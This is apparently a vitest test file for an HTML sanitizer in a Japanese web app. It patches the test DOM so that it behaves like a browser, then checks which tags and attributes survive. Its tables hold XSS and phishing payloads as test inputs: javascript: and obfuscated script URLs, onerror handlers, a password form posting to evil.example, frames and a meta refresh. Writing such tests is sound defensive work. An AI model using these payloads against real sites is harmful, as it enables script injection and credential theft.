/*
 * Pins what the sanitizer leaves of given markup, first by its plain fallback and then with the
 * library loaded. The order of the blocks matters: the loaded library is kept in module state and
 * nothing unloads it, so the fallback cases must run before the second block's beforeAll. That
 * hook also replaces two DOM functions of the test environment, one of them with liveIterator, so
 * that the library walks the tree as it would in a browser. The tables then compare exact output
 * text, and the last test looks the result up in a real document.
 */
import { beforeAll, describe, expect, it } from 'vitest';
import { loadSanitizer, sanitizeHtml, setSanitizedMarkup, textWithLineBreaks } from './sanitize.ts';

describe('sanitizing before the library is loaded', () => {
  it.each([
    [
      'the app\u2019s own line breaks',
      '通信に失敗しました。<br/>もう一度お試しください。',
      '通信に失敗しました。<br>もう一度お試しください。',
    ],
    [
      'escaped server text stays text',
      'サーバーエラー：&lt;b&gt;x&lt;/b&gt;',
      'サーバーエラー：&lt;b&gt;x&lt;/b&gt;',
    ],
    [
      'tags are dropped, their text kept',
      '<b onclick="x()">太字</b><a href="javascript:alert(1)">リンク</a>',
      '太字リンク',
    ],
    ['nothing of a script or style', 'a<script>alert(1)</script><style>p{}</style>b', 'ab'],
    ['an image with a handler disappears', '<img src=x onerror="alert(1)">text', 'text'],
  ])('%s', (_name, input, expected) => {
    // With no library yet, sanitizeHtml hands over to textWithLineBreaks, so all three ways must
    // give the same text. The output is rebuilt from the parsed nodes: escaped brackets become
    // characters in parsing and are escaped again on the way out.
    expect(textWithLineBreaks(input)).toBe(expected);
    expect(sanitizeHtml(input)).toBe(expected);
    const box = document.createElement('p');
    setSanitizedMarkup(box, input);
    expect(box.innerHTML).toBe(expected);
  });
});

/** A node iterator that keeps its place as the browser's does when its current node is removed. */
function liveIterator(root: Node, whatToShow: number) {
  // The place is kept as three nodes, because a removed node no longer tells where it stood: the
  // node returned last, and its previous sibling and parent as they were at that moment.
  let current: Node | null = null;
  let before: Node | null = null;
  let parent: Node | null = null;
  // Next node in document order: the first child, else the next sibling of the node or of its
  // nearest ancestor that has one. The climb stops at the root, so the walk never leaves the
  // subtree, and null means its end.
  const following = (node: Node): Node | null => {
    if (node.firstChild) return node.firstChild;
    for (let n: Node | null = node; n && n !== root; n = n.parentNode)
      if (n.nextSibling) return n.nextSibling;
    return null;
  };
  // The deepest last descendant, which is the node just before whatever follows this one in
  // document order.
  const last = (node: Node): Node => (node.lastChild ? last(node.lastChild) : node);
  // Each node type has one bit in the mask, at its number less one: elements (type 1) use 1, texts
  // (type 3) use 4, comments (type 8) use 128.
  const shown = (node: Node) => ((1 << (node.nodeType - 1)) & whatToShow) !== 0;
  return {
    nextNode(): Node | null {
      let next: Node | null;
      if (current === null) next = root;
      else if (root.contains(current)) next = following(current);
      else {
        // The returned node has been taken out, so the walk resumes from the end of the sibling
        // before it, or from the parent when there was none. Either way the next node is what now
        // stands in the removed one's place, such as the content the library kept.
        const reference = before && root.contains(before) ? last(before) : parent;
        next = reference ? following(reference) : null;
      }
      // Kinds of nodes not asked for are stepped over, but their children are still visited.
      while (next && !shown(next)) next = following(next);
      current = next;
      // Noted before the node is handed out, while it is still in the tree; the caller may remove
      // it before asking for the next.
      before = next?.previousSibling ?? null;
      parent = next?.parentNode ?? null;
      return next;
    },
  };
}

describe('sanitizing with the library', () => {
  // Runs only when this block starts, after the fallback tests. Both replacements are made before
  // loadSanitizer imports the library, so it finds them in place from its first use.
  beforeAll(async () => {
    // happy-dom answers the node-name getter of Node itself with "" (each node class has its own),
    // and the library reads that one; the browser's gives the node's name. Do as the browser does.
    const own = Object.getOwnPropertyDescriptor(Node.prototype, 'nodeName');
    Object.defineProperty(Node.prototype, 'nodeName', {
      ...own,
      get(this: Node): unknown {
        // Looks for the getter on the node's own classes, from the nearest upwards, and stops
        // short of Node itself: this getter is installed there, and reading it from there would
        // call it again without end.
        for (
          let p = Object.getPrototypeOf(this) as object;
          p !== Node.prototype;
          p = Object.getPrototypeOf(p) as object
        ) {
          // The node is passed as the receiver, so the class's getter answers for this node and
          // not for the prototype it was found on.
          if (Object.hasOwn(p, 'nodeName')) return Reflect.get(p, 'nodeName', this);
        }
        return '';
      },
    });
    // happy-dom's node iterator walks on from the node it returned last even when that node was taken
    // out of the tree, so after the library removes an element it visits only the removed subtree and
    // nothing after it. The browser's iterator moves its reference to the node before the removed one
    // and goes on from there (where the library has put the kept content): do as the browser does.
    let owner = Object.getPrototypeOf(document) as object;
    // Climbs to the object that really holds the method, so that the replacement serves every
    // document sharing that prototype, not just the global one.
    while (!Object.hasOwn(owner, 'createNodeIterator')) owner = Object.getPrototypeOf(owner) as object;
    Object.defineProperty(owner, 'createNodeIterator', {
      configurable: true,
      // Without a mask all 32 bits are set, which shows every kind of node.
      value: (root: Node, whatToShow = 0xffffffff) => liveIterator(root, whatToShow),
    });
    await loadSanitizer();
  });

  it.each([
    ['an id is dropped', '<p id="settingMenu">町の説明</p>', '<p>町の説明</p>'],
    [
      'a name is dropped',
      '<a name="dialogTrue01" href="https://example.com/">詳しく</a>',
      '<a href="https://example.com/">詳しく</a>',
    ],
    [
      'a form field goes, with its id and name',
      '<p>名前<input id="mpCheckNickname" name="nickname"></p>',
      '<p>名前</p>',
    ],
    [
      'handlers and script addresses go',
      '<img src="x" onerror="alert(1)"><a href="javascript:alert(1)">a</a>',
      '<img src="x"><a>a</a>',
    ],
    [
      'the class and title stay',
      '<span class="em" title="t">強調</span>',
      '<span class="em" title="t">強調</span>',
    ],
  ])('%s', (_name, input, expected) => {
    // Two steps give these results: the option lists decide which tags and attributes stay, then
    // the checkAddresses hook removes an href or src whose address fails its rule. The element
    // itself stays, which is why the script link ends as a bare a element around its text.
    expect(sanitizeHtml(input)).toBe(expected);
  });

  describe('keeps the markup the screens show', () => {
    it.each([
      [
        'the app\u2019s own line breaks',
        '通信に失敗しました。<br/>もう一度',
        '通信に失敗しました。<br>もう一度',
      ],
      [
        'a link marked for the system browser',
        '<a class="extBrowser" href="https://example.org/terms">規約</a>',
        '<a class="extBrowser" href="https://example.org/terms">規約</a>',
      ],
      [
        'an http link',
        '<a href="http://example.org/a?b=1&amp;c=2">a</a>',
        '<a href="http://example.org/a?b=1&amp;c=2">a</a>',
      ],
      [
        'text structure, lists and emphasis',
        '<h3>見出し</h3><p>本文<b>太字</b><strong>強く</strong><em>強調</em><i>斜体</i><u>下線</u><small>小</small></p><ul><li>一</li></ul><ol><li>二</li></ol>',
        '<h3>見出し</h3><p>本文<b>太字</b><strong>強く</strong><em>強調</em><i>斜体</i><u>下線</u><small>小</small></p><ul><li>一</li></ul><ol><li>二</li></ol>',
      ],
      [
        'a table',
        '<table><tbody><tr><th>日</th><td colspan="2">晴れ</td></tr></tbody></table>',
        '<table><tbody><tr><th>日</th><td colspan="2">晴れ</td></tr></tbody></table>',
      ],
      [
        'pictures of the server and of the app',
        '<img src="https://img.example.org/a.png" alt="写真" width="40"><img src="./images/bmi-normal.png" alt="">',
        '<img src="https://img.example.org/a.png" alt="写真" width="40"><img src="./images/bmi-normal.png" alt="">',
      ],
      [
        'the course spots\u2019 own markup',
        '<b class="evc-spot__name">・城跡</b><div class="evc-spot__note">説明</div>',
        '<b class="evc-spot__name">・城跡</b><div class="evc-spot__note">説明</div>',
      ],
    ])('%s', (_name, input, expected) => {
      // Apart from the line break, which loses its slash when written out, each input must come
      // back character for character, so taking one of these tags or attributes off the
      // allow-lists fails here.
      expect(sanitizeHtml(input)).toBe(expected);
    });
  });

  describe('drops what no screen needs', () => {
    // A dropped element goes in one of two ways. Forms, labels, buttons and selects leave their
    // text behind, hence "メモxa" from the text area and the option; style sheets, frames and the
    // svg go with everything inside them.
    it.each([
      [
        'a form posting a password field elsewhere',
        '<form action="https://evil.example/steal" method="post"><p>再ログイン</p><input type="password" name="pw"><button type="submit">送信</button></form>',
        '<p>再ログイン</p>送信',
      ],
      [
        'a text area, a select and a label',
        '<label>メモ<textarea>x</textarea></label><select><option>a</option></select>',
        'メモxa',
      ],
      [
        'a style attribute covering the screen',
        '<div style="position:fixed;inset:0;z-index:9999;background:#fff">お知らせ</div>',
        '<div>お知らせ</div>',
      ],
      ['a style sheet', '<style>body{display:none}</style><p>本文</p>', '<p>本文</p>'],
      [
        'a frame and an object',
        '<iframe src="https://evil.example/"></iframe><object data="x"></object><embed src="y">本文',
        '本文',
      ],
      [
        'script, data and file addresses of links',
        '<a href="javascript:alert(1)">1</a><a href="data:text/html,x">2</a><a href="file:///etc">3</a><a href="java&#9;script:alert(1)">4</a>',
        '<a>1</a><a>2</a><a>3</a><a>4</a>',
      ],
      [
        'links to other pages than web pages',
        '<a href="mypage.html">1</a><a href="//evil.example/">2</a><a href="tel:0000">3</a>',
        '<a>1</a><a>2</a><a>3</a>',
      ],
      [
        'remote and script addresses of pictures',
        '<img src="javascript:alert(1)"><img src="//evil.example/a.png"><img src="/\\evil.example/a.png"><img src="data:image/svg+xml,x"><img src="https://ok.example/a.png" srcset="https://evil.example/b.png 2x">',
        '<img><img><img><img><img src="https://ok.example/a.png">',
      ],
      [
        'data attributes, the app\u2019s actions and page links among them',
        '<span data-action="mpConfirmUpdate" data-action-on="click" data-location-href="setting.html" data-user-limited="">押す</span>',
        '<span>押す</span>',
      ],
      [
        'a base and a meta refresh',
        '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">本文',
        '本文',
      ],
      [
        'an svg with a script',
        '本文<svg><script>alert(1)</script><a href="https://x.example/">x</a></svg>',
        '本文',
      ],
    ])('%s', (_name, input, expected) => {
      // Some addresses only look harmless: the escaped tab inside "javascript" is ignored by
      // browsers, and they read slash-backslash like a double slash, which names another host. A
      // refused picture address leaves an empty img, and srcset goes because it is not among the
      // allowed attributes.
      expect(sanitizeHtml(input)).toBe(expected);
    });
  });

  it('markup that sets an id cannot be looked up as one of the app’s elements', () => {
    const host = document.createElement('div');
    host.innerHTML = sanitizeHtml(
      '<a id="dialogTrue01" name="dialogTrue01" href="https://example.com/">OK</a>',
    );
    // The lookups below search only the document's tree, so without this step they would find
    // nothing whatever the sanitizer had kept.
    document.body.append(host);
    expect(document.getElementById('dialogTrue01')).toBeNull();
    expect(document.getElementsByName('dialogTrue01')).toHaveLength(0);
    // Takes the host out again so that later lookups in the same document do not meet it.
    host.remove();
  });
});
